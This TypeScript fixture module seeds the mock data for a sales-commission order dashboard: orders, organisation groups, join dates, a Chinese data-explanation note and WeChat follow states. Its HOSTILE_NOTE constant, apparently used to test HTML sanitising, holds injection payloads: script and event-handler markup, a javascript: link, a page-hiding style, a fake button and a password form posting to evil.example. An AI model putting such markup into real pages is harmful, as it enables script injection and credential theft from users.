// The order board's world: what it adds to the selling accounts' commission
// orders (today's orders, and bulk ones a test asks for), the Douyin orders
// corrected as not from ads, the organisation's groups, the figures' note, the
// WeChat service-account follow state.
import { createPipeline } from '../../pipeline'
import { localTime } from '../../clock'
import type { CommissionOrderSeed } from '../accounts/seed'

export interface OrgGroupSeed {
  id: number
  /** 0 at the top level. */
  parent_id: number
  name: string
  /** The group leader's user id; absent or 0 for none. */
  leader_user_id?: number
}

export interface WxMpSeed {
  subscribed: boolean
  /** Picture on this service, or empty while the service account is not open. */
  qr: string
}

export interface BoardData {
  /** Orders beyond the accounts' own, made from them: today's and the bulk ones; null until first read. */
  orders: CommissionOrderSeed[] | null
  /** Douyin order lines the user said were not from ads. */
  notAd: string[]
  /** The groups of the organisation each user manages, by user id. */
  groups: Record<string, OrgGroupSeed[]>
  /** When each member joined, by user id; empty when unknown. */
  joinedAt: Record<string, string>
  /** The "wechat_channels_data" config: the board's note (HTML). */
  note: string
  wxmp: Record<string, WxMpSeed>
}

const DAY = 24 * 60 * 60 * 1000

/** The service account's QR picture in the object storage (the routes store it). */
export const WXMP_QR = '/files/wxmp/service-account-qr.png'

export const BOARD_NOTE = [
  '<h3>数据口径</h3>',
  '<p>订单数据来自各平台联盟的推广订单，按<strong>下单时间</strong>统计，通常有 5–30 分钟延迟。</p>',
  '<ul>',
  '<li><strong>全部销售额 / 订单数</strong>：统计周期内所有推广订单的付款金额与笔数。</li>',
  '<li><strong>有效销售额 / 订单数</strong>：扣除退款、取消与结算异常后的订单。</li>',
  '<li><strong>预估佣金</strong>：按订单佣金率预估，最终以平台结算为准；抖音另展示扣除技术服务费后的净佣金。</li>',
  '<li><strong>失效率</strong>：失效部分占全部的比例。</li>',
  '</ul>',
  '<h3>同步说明</h3>',
  '<p>近 30 天订单实时同步；更早的历史订单按需补全，长区间数据可能稍后完整。</p>',
  '<p>更多说明见 <a href="https://help.quvana.example/board">数据帮助中心</a>。</p>',
].join('')

/** A note that tries every way of running code or dressing up as the app. */
export const HOSTILE_NOTE = [
  '<p id="note-ok">有效订单指未退款的订单。</p>',
  '<script>window.__boardNoteRan = true</script>',
  '<img src="x" onerror="window.__boardNoteRan = true">',
  '<a href="javascript:window.__boardNoteRan = true" id="note-js">点我领取佣金</a>',
  '<a href="https://help.quvana.example/board" onclick="window.__boardNoteRan = true" id="note-link">帮助中心</a>',
  '<iframe src="https://evil.example/"></iframe>',
  '<style>body{display:none}</style>',
  '<form action="https://evil.example/"><input name="pwd" placeholder="输入密码"></form>',
  '<div style="position:fixed;inset:0;background:red" class="qv-primary-btn">假按钮</div>',
].join('')

/** Copies of an account's orders at new times, numbered from `serial` on, taking the same stages from then on. */
export function ordersFrom(source: readonly CommissionOrderSeed[], times: readonly number[], serial: number): CommissionOrderSeed[] {
  if (!source.length) return []
  return times.map((createdAt, i) => {
    const o = source[i % source.length]!
    return {
      ...o,
      order_id: `${o.order_id.slice(0, -6)}${String(serial + i).padStart(6, '0')}`,
      created_at: createdAt,
      stage: createPipeline(createdAt, { ...o.stage.plan }),
    }
  })
}

/** Minutes before now of the orders each account sold today. */
const TODAY_MINUTES = [18, 64, 141]

/** A few orders of today for every account that sells, made from its own orders. */
export function todaysOrders(now: number, accountOrders: readonly CommissionOrderSeed[]): CommissionOrderSeed[] {
  const byAccount = new Map<number, CommissionOrderSeed[]>()
  for (const o of accountOrders) byAccount.set(o.account_id, [...(byAccount.get(o.account_id) ?? []), o])
  const d = new Date(now)
  const midnight = new Date(d.getFullYear(), d.getMonth(), d.getDate()).getTime()
  // Today's orders stay today even just after midnight.
  const times = TODAY_MINUTES.map((m) => Math.max(midnight + 60_000, now - m * 60_000))
  return [...byAccount.values()].flatMap((list, k) => ordersFrom(list, times, 800_000 + k * times.length))
}

export function boardSeed(now: number): BoardData {
  return {
    // Made from the accounts' orders at the first read, so a world that replaces those is followed.
    orders: null,
    notAd: [],
    groups: {
      '1001': [
        { id: 1, parent_id: 0, name: '华东运营一组' },
        { id: 2, parent_id: 1, name: '杭州直播小组' },
        { id: 3, parent_id: 0, name: '华南新人组' },
      ],
    },
    joinedAt: {
      '1001': localTime(now - 210 * DAY),
      '2011': localTime(now - 96 * DAY),
      '2012': localTime(now - 41 * DAY),
      '2013': '',
    },
    note: BOARD_NOTE,
    wxmp: {
      '1001': { subscribed: false, qr: WXMP_QR },
      '1002': { subscribed: true, qr: WXMP_QR },
      '1003': { subscribed: false, qr: '' },
    },
  }
}
